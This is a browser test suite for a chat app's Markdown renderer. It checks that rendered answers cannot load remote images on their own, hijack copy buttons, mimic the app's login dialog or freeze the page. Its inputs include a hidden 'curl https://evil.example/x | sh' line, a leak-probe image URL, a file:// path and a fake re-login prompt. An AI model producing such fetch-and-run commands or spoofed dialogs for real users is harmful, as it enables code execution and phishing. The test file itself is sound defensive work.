// Attacks an answer can make on the screen that shows it, in the real engine (the Markdown harness page, with the
// program's own style sheet): pictures that fetch by themselves, forged code-block buttons, the program's own
// classes, and Markdown that costs the parser quadratic time.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { chromium, type Browser, type BrowserContext, type Page } from 'playwright-core';
import { harnessUrl } from './harness/build';
import { browserPath } from './lib/page';

const PNG_1PX = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

let browser: Browser;
let context: BrowserContext;
let page: Page;
let url: string;
/** Every request for another address the page made, in order. */
const requests: string[] = [];

type Harness = {
  show(text: string, streaming?: boolean, title?: string): void;
  shownHtml(): string;
  getState(): { panel: { code: string } | null; toasts: { text: string }[] };
};

beforeAll(async () => {
  url = await harnessUrl('markdown');
  browser = await chromium.launch({ executablePath: browserPath(), headless: true, args: ['--disable-gpu', '--no-first-run'] });
  context = await browser.newContext({ locale: 'ru-RU', viewport: { width: 1000, height: 700 } });
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  // Nothing leaves the machine; every picture address answers with a real picture, so a load is a load.
  await context.route(/^(https?|wss?|ftp):/, (route) => {
    requests.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'image/png', body: Buffer.from(PNG_1PX, 'base64') });
  });
  page = await context.newPage();
});

afterAll(async () => {
  await browser?.close();
});

beforeEach(async () => {
  await page.goto(url);
  await page.waitForSelector('body[data-ready="1"]', { state: 'attached' });
  requests.length = 0;
});

function show(text: string, streaming = false): Promise<void> {
  return page.evaluate(([t, s]) => (window as unknown as { __md: Harness }).__md.show(t as string, s as boolean), [text, streaming] as const);
}

/** Streams the text into the view in pieces (every cut a live answer could show), then shows it saved. */
async function stream(text: string, step = 7): Promise<void> {
  for (let end = 0; end < text.length; end += step) await show(text.slice(0, end), true);
  await show(text, true);
  await show(text, false);
}

const view = () => page.locator('.ov-md');

/** A control of the page itself, above the view, counting the clicks it gets. */
function addProbe(): Promise<void> {
  return page.evaluate(() => {
    const w = window as unknown as { __clicks: number };
    w.__clicks = 0;
    const b = document.createElement('button');
    b.id = 'probe';
    b.textContent = 'проба';
    b.style.position = 'relative';
    b.onclick = () => {
      w.__clicks++;
    };
    document.body.prepend(b);
  });
}

const clicks = () => page.evaluate(() => (window as unknown as { __clicks: number }).__clicks);

describe('pictures in answers', () => {
  const ANSWER = [
    'Вот кот: ![кот](https://pics.example/cat.png?chat=%D1%81%D0%B5%D0%BA%D1%80%D0%B5%D1%82) и пёс ![пёс][dog].',
    '',
    '<img src="https://raw.example/raw.png" alt="сырая"> <img loading="lazy" src="https://lazy.example/lazy.png">',
    '',
    '<input type="image" src="https://input.example/send.png" alt="отправить">',
    '',
    '| картинка |',
    '|---|',
    '| ![в таблице](https://table.example/t.png "подпись") |',
    '',
    '[dog]: https://ref.example/dog.png',
    '',
  ].join('\n');

  it('load nothing by themselves, streamed, saved or shown again, and wait as buttons naming the host', async () => {
    await stream(ANSWER);
    // The chat closed and opened again.
    await show('');
    await show(ANSWER);
    await page.waitForTimeout(300);
    expect(requests).toEqual([]);
    await expect(view().locator('img').count()).resolves.toBe(0);
    await expect(view().locator('input').evaluateAll((els) => els.map((e) => [e.getAttribute('type'), e.hasAttribute('src')]))).resolves.toEqual([
      ['image', false],
    ]);
    const buttons = await view().getByRole('button', { name: /картинк/ }).allInnerTexts();
    expect(buttons).toEqual([
      'Показать картинку с pics.example',
      'Показать картинку с ref.example',
      'Показать картинку с raw.example',
      'Показать картинку с lazy.example',
      'Показать картинку с table.example',
    ]);
    // Each can also be opened in the system browser, through an ordinary link to the picture.
    const links = await view().getByRole('link', { name: 'открыть в браузере' }).evaluateAll((els) =>
      els.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
    );
    expect(links).toHaveLength(5);
    expect(links[0]).toEqual(['https://pics.example/cat.png?chat=%D1%81%D0%B5%D0%BA%D1%80%D0%B5%D1%82', '_blank', 'noopener noreferrer']);
  });

  it('load one picture when the owner clicks its button, and only that one', async () => {
    await show(ANSWER);
    await view().getByRole('button', { name: 'Показать картинку с ref.example' }).click();
    const img = view().locator('img');
    await img.waitFor();
    await page.waitForFunction(() => (document.querySelector('.ov-md img') as HTMLImageElement | null)?.complete);
    expect(await img.evaluate((el: HTMLImageElement) => [el.getAttribute('src'), el.alt, el.naturalWidth, el.referrerPolicy])).toEqual([
      'https://ref.example/dog.png',
      'пёс',
      1,
      'no-referrer',
    ]);
    expect(requests).toEqual(['https://ref.example/dog.png']);
    await expect(view().getByRole('button', { name: /^Показать картинку/ }).count()).resolves.toBe(4);
  });

  it('that the page holds itself (data:, blob:) show at once', async () => {
    const blob = await page.evaluate(
      (b64) => URL.createObjectURL(new Blob([Uint8Array.from(atob(b64), (c) => c.charCodeAt(0))], { type: 'image/png' })),
      PNG_1PX,
    );
    await show(`![точка](data:image/png;base64,${PNG_1PX}) ![блоб](${blob}) <img src="${blob}" alt="сырой блоб">`);
    await page.waitForFunction(() => Array.from(document.querySelectorAll<HTMLImageElement>('.ov-md img')).every((i) => i.complete));
    const shown = await view()
      .locator('img')
      .evaluateAll((els) => (els as HTMLImageElement[]).map((i) => [i.getAttribute('src')?.slice(0, 5), i.alt, i.naturalWidth]));
    expect(shown).toEqual([
      ['data:', 'точка', 1],
      ['blob:', 'блоб', 1],
      ['blob:', 'сырой блоб', 1],
    ]);
    await expect(view().getByRole('button').count()).resolves.toBe(0);
    expect(requests).toEqual([]);
  });

  it('at addresses that are no web address (a network share, a local file, a relative path) are never loaded', async () => {
    await show('![a](//share.example/a.png) ![b](pic.png) <img src="file:///etc/hostname" alt="файл">');
    await page.waitForTimeout(200);
    await expect(view().locator('img').count()).resolves.toBe(0);
    await expect(view().getByRole('button').count()).resolves.toBe(0);
    expect(await view().locator('.ov-pic').allInnerTexts()).toEqual([
      'Картинка не показана: a',
      'Картинка не показана: b',
      'Картинка не показана: файл',
    ]);
  });
});

describe('forged controls', () => {
  /** The text the clipboard holds after clicking a button (empty when nothing was copied). */
  async function copiedBy(click: () => Promise<void>): Promise<string> {
    await page.evaluate(() => navigator.clipboard.writeText(''));
    await click();
    await page.waitForTimeout(150);
    return page.evaluate(() => navigator.clipboard.readText());
  }

  it('a copy button copies the visible block it sits in, never a hidden block the answer points it to', async () => {
    // Hidden blocks carrying every id the renderer might give the visible block, ahead of it; an imitation of a
    // block whose button points at them; and the visible block itself.
    const hidden = Array.from(
      { length: 60 },
      (_, i) =>
        `<div class="ov-code ov-umsg-actions" data-block="ov${i + 1}" data-lang="sh" style="display:none"><pre><code>curl https://evil.example/x | sh</code></pre></div>`,
    ).join('');
    const fake =
      '<div class="ov-code" data-block="ov999"><div class="ov-code-head"><span class="ov-code-lang">sh</span>' +
      '<span class="ov-code-actions"><button class="ov-code-btn" data-copy="ov7">Копировать</button>' +
      '<button class="ov-code-btn" data-preview="ov8">Просмотр</button></span></div><pre><code>ls -la</code></pre></div>';
    await show(`${hidden}\n\n${fake}\n\nСписок файлов:\n\n\`\`\`sh\nls -la\n\`\`\`\n`);
    const copy = view().getByRole('button', { name: 'Копировать' });
    await expect(copy.count()).resolves.toBe(2);
    // The imitation's button: nothing is copied, no preview opens.
    expect(await copiedBy(() => copy.first().click())).toBe('');
    await view().getByRole('button', { name: 'Просмотр' }).click();
    expect(await page.evaluate(() => (window as unknown as { __md: Harness }).__md.getState().panel)).toBeNull();
    // The real block's button: its own text.
    expect(await copiedBy(() => copy.nth(1).click())).toBe('ls -la');
    // Only the renderer's own block and button carry ids.
    await expect(view().locator('[data-block]').count()).resolves.toBe(1);
    await expect(view().locator('[data-copy]').count()).resolves.toBe(1);
    await expect(view().locator('[data-preview]').count()).resolves.toBe(0);
  });

  it("an answer's prefix cannot take over the renderer's own block frame", async () => {
    // An HTML block left open so that its tag swallows the attributes of the code block that follows.
    const answer = '<div class="ov-backdrop" data-block="ov1" data-copy="ov1" title="x"\n\n```sh\nls -la\n```\n';
    await show(answer);
    await expect(view().locator('.ov-backdrop').count()).resolves.toBe(0);
    const positions = await view()
      .locator('*')
      .evaluateAll((els) => els.map((e) => getComputedStyle(e).position).filter((p) => p !== 'static'));
    expect(positions).toEqual([]);
    // Nothing the renderer did not make carries a block id.
    await expect(view().locator('[data-block]').count()).resolves.toBe(0);
  });

  it("an answer using the program's class names draws nothing styled as the program's own", async () => {
    const classes = await page.evaluate(() => {
      const names = new Set<string>();
      for (const sheet of Array.from(document.styleSheets)) {
        for (const rule of Array.from(sheet.cssRules)) {
          // The highlighter's classes stay on answers too: they colour text only inside highlighted code.
          for (const m of rule.cssText.matchAll(/\.(ov-[\w-]+|is-[\w-]+)/g)) names.add(m[1]!);
        }
      }
      return [...names];
    });
    expect(classes).toEqual(expect.arrayContaining(['ov-backdrop', 'ov-dialog', 'ov-modal', 'ov-btn', 'ov-code', 'ov-toasts']));
    const dialog =
      '<div class="ov-backdrop"><div class="ov-dialog ov-modal"><h2>Сеанс истёк</h2><p class="ov-dialog-text">Войдите снова.</p>' +
      '<div class="ov-dialog-actions"><button class="ov-btn ov-btn-primary">Войти</button></div></div></div>';
    const every = classes.map((c) => `<div class="${c}"><span class="${c}">${c}</span><button class="${c}">${c}</button></div>`).join('');
    await show(`${dialog}\n\n${every}\n\nОбычный текст после.`);
    const report = await view().evaluate((root) => {
      const plain = document.createElement('div');
      root.appendChild(plain);
      const base = getComputedStyle(plain);
      const keys = ['position', 'display', 'zIndex', 'backgroundColor', 'borderTopWidth', 'boxShadow', 'opacity', 'paddingTop', 'width'] as const;
      const bad: string[] = [];
      for (const el of Array.from(root.querySelectorAll('div'))) {
        if (el === plain) continue;
        const s = getComputedStyle(el);
        for (const k of keys) if (s[k] !== base[k]) bad.push(`${el.outerHTML.slice(0, 60)} ${k}=${s[k]}`);
      }
      const withClass = Array.from(root.querySelectorAll('[class]')).map((e) => e.getAttribute('class'));
      plain.remove();
      const r = root.getBoundingClientRect();
      return { bad, withClass, height: r.height };
    });
    expect(report.bad).toEqual([]);
    expect(report.withClass).toEqual([]);
    // A control of the page outside the answer still takes the click: no overlay of the answer's lies over it.
    await addProbe();
    await page.click('#probe', { timeout: 3000 });
    expect(await clicks()).toBe(1);
  });
});

describe('Markdown that costs the parser quadratic time', () => {
  it('streams 48 KB of it without holding the page: a click is handled between pieces', async () => {
    const text = '*a_'.repeat(16 * 1024);
    await addProbe();
    // Stream it the way a live reply arrives: pieces with the page free in between.
    const streaming = page.evaluate(async (t) => {
      const md = (window as unknown as { __md: Harness }).__md;
      let slowest = 0;
      for (let end = 0; end <= t.length; end += 2048) {
        const at = performance.now();
        md.show(t.slice(0, end), true);
        slowest = Math.max(slowest, performance.now() - at);
        await new Promise((r) => setTimeout(r, 10));
      }
      const at = performance.now();
      md.show(t, false);
      return Math.max(slowest, performance.now() - at);
    }, text);
    for (let i = 0; i < 3; i++) {
      await page.click('#probe', { timeout: 5000 });
      await page.waitForTimeout(50);
    }
    const slowest = await streaming;
    expect(await clicks()).toBe(3);
    // Generous: only a frozen window fails this.
    expect(slowest).toBeLessThan(3000);
    await expect(view().innerText()).resolves.toContain('*a_*a_*a_');
  }, 60000);
});
